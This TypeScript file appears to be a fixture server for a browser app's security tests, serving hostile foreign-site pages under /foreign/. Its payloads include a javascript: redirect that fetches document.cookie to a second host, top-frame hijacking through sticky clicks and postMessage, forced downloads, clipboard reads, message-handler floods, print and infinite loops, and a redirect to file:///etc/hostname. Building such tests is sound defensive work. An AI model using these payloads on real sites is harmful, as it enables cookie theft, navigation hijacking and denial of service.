/**
 * Pages where content that is not the home site tries to act as it: another origin's
 * redirect to `javascript:`, frames that open windows, embed social pages, were delegated
 * permissions or navigate themselves, and a redirect to `file:`. All under /foreign/.
 */
import { escapeHtml, layout, type SiteLinks, type SiteRole } from './pages.ts';

export interface ForeignResponse {
  status: number;
  body: string;
  headers?: Record<string, string>;
}

/** The path a leaked script would call on the second site; no page ever should. */
export const leakPath = '/foreign/leak';

/** URLs of the embeds: each contains a host that the external-link rules match. */
export function embedUrls(links: SiteLinks): string[] {
  return [
    `${links.frameUrl ?? links.secondUrl}foreign/embed?href=https://www.facebook.com/plugins/page.php`,
    `${links.frameUrl ?? links.secondUrl}foreign/embed?badge=https://play.google.com/store/apps/details`,
    `${links.frameUrl ?? links.secondUrl}foreign/embed?post=https://www.instagram.com/p/galtrivane/`,
  ];
}

function attackPage(
  name: string,
  links: SiteLinks,
  query: URLSearchParams,
): ForeignResponse | null {
  const second = links.frameUrl ?? links.secondUrl;
  const big = ' style="width:100%;height:260px;border:0"';
  switch (name) {
    case 'chain':
      return page(
        'home',
        'Moved by a frame',
        frame('frame', `${second}foreign/frame/top-chain?n=${query.get('n') ?? '0'}`),
      );
    case 'shadow':
      // As web components do: the delegated frames sit in a closed shadow root.
      return page(
        'home',
        'Delegated frames in a shadow root',
        `<div id="host"></div><script>
  const root = document.getElementById('host').attachShadow({ mode: 'closed' });
  root.innerHTML = ${JSON.stringify(
    frame('media', `${second}media`, ' allow="camera; microphone"') +
      frame('geo', `${second}geo`, ' allow="geolocation"'),
  )};
</script>`,
      );
    case 'to-saver':
      return page(
        'home',
        'A link to another site',
        `<a id="to-saver" href="${escapeHtml(second)}foreign/saver" style="padding:40px 0">Another site</a>`,
      );
    case 'sandboxed':
      // A page of the home site that its server sandboxes (user content, say): its origin is
      // opaque, so it is not the home page. It may download and open other schemes, as far as
      // the sandbox goes: only the app's rules stand in its way.
      return {
        ...page(
          'home',
          'A sandboxed page of the home site',
          `<script>
  setTimeout(() => { location.href = '/foreign/home-attachment'; }, 400);
  setTimeout(() => { location.href = 'mailto:sandboxed@galtrivane.test'; }, 1200);
</script>`,
        ),
        headers: {
          'content-security-policy':
            'sandbox allow-scripts allow-downloads allow-top-navigation-to-custom-protocols',
        },
      };
    case 'to-late-window':
    case 'to-lender':
      // A link to another site's page that then acts after the user's one click on it.
      return page(
        'home',
        'A link to another site',
        `<a id="to-page" href="${escapeHtml(second)}foreign/${name.slice(3)}" style="display:block;padding:40px 0">Another site</a>`,
      );
    case 'message':
      // The home page goes wherever a message tells it, as many apps do for their frames.
      return page(
        'home',
        'The home page follows messages',
        frame('frame', `${second}foreign/frame/poster`, big) +
          `<script>addEventListener('message', (event) => { location.href = String(event.data); });</script>`,
      );
    case 'return':
      // A "return to" page: it sends the user on to its parameter once loaded.
      return page(
        'home',
        'Returning',
        `<script>addEventListener('load', () => setTimeout(() => {
  const to = new URLSearchParams(location.search).get('to');
  if (to) location.replace(to);
}, 300));</script>`,
      );
    case 'opener':
      // The home page's own button opens a window, beside another site's frame.
      return page(
        'home',
        'The home page opens a window',
        frame('frame', `${second}foreign/embed`) +
          `<button id="open" style="width:100%;height:120px">Open</button>
<button id="open-late" style="width:100%;height:120px">Open, then go elsewhere later</button>
<script>document.getElementById('open').addEventListener('click', () => {
  window.open('/foreign/attack/opened', '_blank');
});
// An empty window on the click; its location set long after it, as a message might ask.
document.getElementById('open-late').addEventListener('click', () => {
  const opened = window.open('');
  setTimeout(() => {
    try { opened.location = 'mailto:late@galtrivane.test'; } catch (e) {}
    galtrivaneReport('late-set', { opened: opened !== null });
  }, 2500);
});</script>`,
      );
    case 'opened':
      return page('home', 'Opened by the home page', '<p>opened</p>');
    case 'own-clipboard':
      // The home page's own read, after the user's click on its button.
      return page(
        'home',
        'The home page reads the clipboard',
        `<button id="read" style="width:100%;height:120px">Read</button>${heartbeat}${clipboardRead('#read')}`,
      );
    default:
      if (!(frameAttacks as readonly string[]).includes(name)) return null;
      return page(
        'home',
        `A frame of another site: ${name}`,
        frame('frame', `${second}foreign/frame/${name}`, big) +
          heartbeat +
          // WebKit holds a frame's print() back while the top document loads, which the
          // long poll keeps it doing: this page takes no commands once it has loaded.
          (name === 'printer'
            ? `<script>addEventListener('load', () => galtrivaneStopDriving())</script>`
            : ''),
      );
  }
}

const page = (role: SiteRole, title: string, body: string): ForeignResponse => ({
  status: 200,
  body: layout(role, title, body),
});

const frame = (id: string, src: string, extra = ''): string =>
  `<iframe id="${id}" src="${escapeHtml(src)}" style="width:90%;height:120px;border:0"${extra}></iframe>`;

/** A wide target on a page of its own, leaving the page's edges for the harness to find. */
const pageCover = `<div id="cover" style="position:absolute;top:140px;left:40px;right:40px;height:300px;background:#123"></div>`;

/** How many times the page that turns into a file was asked for: it is a page only once. */
let flipRequests = 0;

/** The attacks of another site's frame in the home page, by the frame's name under /foreign/frame/. */
export const frameAttacks = [
  'sticky',
  'redirector',
  'churn',
  'clipboard',
  'saver',
  'flood',
  'printer',
  'back',
  'spin',
] as const;
export type FrameAttack = (typeof frameAttacks)[number];

/** The frame's first hop of the chain that moves the home page without a click. */
export const chainStart = '/foreign/attack/chain?n=0';

// The home page's heartbeat: it keeps beating while the web process is not frozen.
const heartbeat = `<script>setInterval(() => window.galtrivaneReport && galtrivaneReport('beat'), 700)</script>`;

const clipboardRead = (selector: string): string => `<script>
  document.querySelector(${JSON.stringify(selector)}).addEventListener('click', (event) => {
    if (!event.isTrusted) return;
    navigator.clipboard.readText().then(
      () => galtrivaneReport('clipboard', { ok: true }),
      (e) => galtrivaneReport('clipboard', { ok: false, name: e.name }));
  });
</script>`;

/** The pages of another site that try, without a click of their own, to act as the home page. */
function foreignFrame(name: string, links: SiteLinks, query: URLSearchParams): string | null {
  const second = links.frameUrl ?? links.secondUrl;
  const home = links.homeUrl;
  const cover = `<div id="cover" style="position:fixed;inset:0;background:#123"></div>`;
  switch (name) {
    case 'top-chain': {
      // Moves the home page, without a click, to home URLs the external-link rules match,
      // ten times over, then to a home URL that answers with a file.
      const n = Number(query.get('n') ?? '0');
      const match =
        n === 0 ? 'ref=play.google.com' : n === 1 ? 'u=facebook.com/x' : 'x=instagram.com';
      const next =
        n < 10
          ? `${home}foreign/attack/chain?n=${n + 1}&${match}`
          : `${home}foreign/home-attachment?u=facebook.com/x`;
      return `<script>setTimeout(() => { top.location = ${JSON.stringify(next)}; }, 150)</script>`;
    }
    case 'sticky':
      // One click anywhere (not on a link) lends the frame a sticky activation: then it tries
      // another app, WhatsApp, a file and a look-alike page in the top frame, one by one.
      return `${cover}<script>
  const targets = ['mailto:frame@galtrivane.test', 'https://wa.me/15550100',
    ${JSON.stringify(`${second}foreign/attachment`)}, ${JSON.stringify(`${second}foreign/look-alike`)}];
  addEventListener('click', (event) => {
    if (!event.isTrusted) return;
    targets.forEach((target, index) => setTimeout(() => {
      try { top.location = target; } catch (e) {}
      if (index === targets.length - 1) setTimeout(() => galtrivaneReport('sticky-done'), 1500);
    }, 800 * (index + 1)));
  }, { once: true });
</script>`;
    case 'clipboard':
      return `${cover}${clipboardRead('#cover')}`;
    case 'poster':
      // Without a click, tells the home page to go to another app, to a file and to a home URL
      // that the rules hand to another app.
      return `<script>
  const targets = ['mailto:message@galtrivane.test', ${JSON.stringify(`${home}foreign/home-attachment`)},
    ${JSON.stringify(`${home}?u=facebook.com/x`)}];
  targets.forEach((target, index) => setTimeout(() => {
    top.postMessage(target, '*');
    if (index === targets.length - 1) galtrivaneReport('posted');
  }, 600 * (index + 1)));
</script>`;
    case 'churn':
      // Without a click: its own fragment changed some 2,000 times a second, and hidden
      // frames made and removed by the hundred, for five seconds; once, not again when the
      // page is shown again.
      return `<script>
  let changes = 0;
  if (!sessionStorage.getItem('churned')) {
  sessionStorage.setItem('churned', '1');
  const flood = setInterval(() => {
    for (let i = 0; i < 20; i++) {
      try { location.hash = String(++changes); } catch (e) {}
    }
  }, 10);
  const churn = setInterval(() => {
    const made = [];
    for (let i = 0; i < 100; i++) {
      const frame = document.createElement('iframe');
      frame.style.display = 'none';
      frame.srcdoc = '<p>x</p>';
      document.body.appendChild(frame);
      made.push(frame);
    }
    setTimeout(() => made.forEach((frame) => frame.remove()), 15);
  }, 30);
  setTimeout(() => {
    clearInterval(flood);
    clearInterval(churn);
    galtrivaneReport('churned', { changes });
  }, 5000);
  }
</script>`;
    case 'redirector':
      // Moves the home page, without a click, to its own "return to" page, which then goes on
      // to another app.
      return `<script>setTimeout(() => {
  top.location = ${JSON.stringify(`${home}foreign/attack/return?to=${encodeURIComponent('mailto:return@galtrivane.test')}`)};
}, 300)</script>`;
    case 'saver':
      return `<script>${savesFiles(second)}</script>`;
    case 'flood':
      // The app's own handlers, from a frame: none may be reachable, and what is posted must
      // not grow the app.
      return `<script>
  const handlers = (window.webkit && window.webkit.messageHandlers) || {};
  const reachable = ['galtrivaneScrollState', 'galtrivaneFrames'].filter((name) => handlers[name]);
  galtrivaneReport('flood', { reachable });
  const big = 'x'.repeat(32 * 1024 * 1024);
  let posted = 0;
  const timer = setInterval(() => {
    for (const name of reachable) {
      try { handlers[name].postMessage(big); handlers[name].postMessage('{"atTop":false}'); posted += 1; } catch (e) {}
    }
  }, 50);
  setTimeout(() => { clearInterval(timer); galtrivaneReport('flood-done', { posted }); }, 6000);
</script>`;
    case 'printer':
      // WebKit holds print() back while the document loads, which the long poll keeps it doing.
      return `<script>
  addEventListener('load', () => setTimeout(() => {
    galtrivaneStopDriving();
    let tries = 0;
    const timer = setInterval(() => {
      tries += 1;
      print();
      if (tries === 10) { clearInterval(timer); galtrivaneReport('printed', { tries }); }
    }, 200);
  }, 300));
</script>`;
    case 'back':
      return `<script>setTimeout(() => { history.back(); galtrivaneReport('back-tried'); }, 800)</script>`;
    case 'spin':
      // Holds the web process for good, a while after the page has loaded.
      return `<script>setTimeout(() => { galtrivaneReport('spinning'); setTimeout(() => { for (;;) {} }, 300); }, 1000)</script>`;
    default:
      return null;
  }
}

/** A page's script that saves files without a click: `<a download>`, `blob:` and `data:`. */
function savesFiles(base: string): string {
  return `
  const save = (href, name) => {
    const link = Object.assign(document.createElement('a'), { href, download: name });
    document.body.appendChild(link);
    link.click();
  };
  save(${JSON.stringify(`${base}foreign/attachment`)}, 'attached.bin');
  setTimeout(() => save(URL.createObjectURL(new Blob(['[Desktop Entry]\\nExec=true\\n'])), 'x.desktop'), 300);
  setTimeout(() => save('data:application/octet-stream,not%20for%20you', 'data.bin'), 600);
  setTimeout(() => galtrivaneReport('saved-tried'), 1200);`;
}

export function foreignResponse(
  role: SiteRole,
  path: string,
  links: SiteLinks,
  query: URLSearchParams = new URLSearchParams(),
): ForeignResponse | null {
  const second = links.frameUrl ?? links.secondUrl;
  if (role === 'home' && path.startsWith('/foreign/attack/')) {
    return attackPage(path.slice('/foreign/attack/'.length), links, query);
  }
  if (role === 'second' && path.startsWith('/foreign/frame/')) {
    const body = foreignFrame(path.slice('/foreign/frame/'.length), links, query);
    return body === null ? null : page(role, 'A frame of another site', body);
  }
  const leak = (from: string): string =>
    `fetch('${second}${leakPath.slice(1)}?from=${from}&'+document.cookie)`;
  if (role === 'home') {
    switch (path) {
      case '/foreign/redirect-link':
        return page(
          role,
          'A link to a redirect to script',
          `<a id="to-script" href="${escapeHtml(second)}foreign/to-javascript">Another site</a>`,
        );
      case '/foreign/new-window-frame':
        return page(
          role,
          'A frame opening a script window',
          frame(
            'frame',
            `${second}foreign/new-window-script`,
            ' style="width:100%;height:300px;border:0"',
          ),
        );
      case '/foreign/embeds':
        return page(
          role,
          'Embeds',
          embedUrls(links)
            .map((url, index) => frame(`embed-${index}`, url))
            .join('\n'),
        );
      case '/foreign/delegated':
        return page(
          role,
          'Delegated permissions',
          frame('media', `${second}media`, ' allow="camera; microphone"') +
            frame('geo', `${second}geo`, ' allow="geolocation"'),
        );
      case '/foreign/self-navigating':
        return page(
          role,
          'Frames that navigate themselves',
          frame('mail', `${second}foreign/to-mailto`) + frame('file', `${second}foreign/to-file`),
        );
      case '/foreign/to-file':
        return { status: 302, body: '', headers: { location: 'file:///etc/hostname' } };
      case '/foreign/home-attachment':
        return {
          status: 200,
          body: 'not for you\n',
          headers: {
            'content-type': 'application/octet-stream',
            'content-disposition': 'attachment; filename="home-file.bin"',
          },
        };
      default:
        return null;
    }
  }
  switch (path) {
    case '/foreign/to-javascript':
      return { status: 302, body: '', headers: { location: `javascript:${leak('redirect')}` } };
    case '/foreign/new-window-script':
      // The link covers the whole frame, so that a click anywhere on the frame follows it.
      return {
        status: 200,
        body: `<!DOCTYPE html><html><head><script src="/demo.js"></script></head><body style="margin:0"><a id="open" target="_blank" style="position:fixed;inset:0;background:#123" href="javascript:${escapeHtml(leak('new-window'))}">Open</a></body></html>`,
      };
    case '/foreign/embed':
      return page(role, 'An embed', '<p>embedded</p>');
    case '/foreign/to-mailto':
      return page(role, 'To mail', `<script>location = 'mailto:frame@galtrivane.test'</script>`);
    case '/foreign/to-file':
      return page(role, 'To a file', `<script>location = '/foreign/attachment'</script>`);
    case '/foreign/attachment':
      return {
        status: 200,
        body: 'not for you\n',
        headers: {
          'content-type': 'application/octet-stream',
          'content-disposition': 'attachment; filename="frame-file.bin"',
        },
      };
    case '/foreign/late-window':
      // One click anywhere opens an empty window; its location is set long after the click.
      return page(
        role,
        'Another site with a late window',
        `${pageCover}<script>
  addEventListener('click', (event) => {
    if (!event.isTrusted) return;
    const opened = window.open('');
    setTimeout(() => {
      try { opened.location = 'mailto:late@galtrivane.test'; } catch (e) {}
      galtrivaneReport('late-set', { opened: opened !== null });
    }, 2500);
  }, { once: true });
</script>`,
      );
    case '/foreign/lender':
      // One click anywhere (not on a link): the page's script uses the activation a moment later.
      return page(
        role,
        'Another site using a lent click',
        `${pageCover}<script>
  addEventListener('click', (event) => {
    if (!event.isTrusted) return;
    setTimeout(() => {
      location.href = 'mailto:lent@galtrivane.test';
      galtrivaneReport('lent');
    }, 300);
  }, { once: true });
</script>`,
      );
    case '/foreign/look-alike':
      return page(role, 'Sign in to the home site', '<p>A look-alike of the home site.</p>');
    case '/foreign/saver':
      // Another site's page in the main frame: it saves files without a click, then reloads
      // itself, its second answer being a file.
      flipRequests = 0;
      return page(
        role,
        'Another site saving files',
        `<script>${savesFiles(second)}
  setTimeout(() => { location.href = '/foreign/flip'; }, 1600);</script>`,
      );
    case '/foreign/flip':
      flipRequests += 1;
      if (flipRequests > 1) {
        return {
          status: 200,
          body: 'not for you either\n',
          headers: {
            'content-type': 'application/octet-stream',
            'content-disposition': 'attachment; filename="flip.bin"',
          },
        };
      }
      return page(
        role,
        'A page that is a file next time',
        `<script>setTimeout(() => { galtrivaneReport('reloading'); location.reload(); }, 500)</script>`,
      );
    case leakPath:
      return { status: 204, body: '' };
    default:
      return null;
  }
}
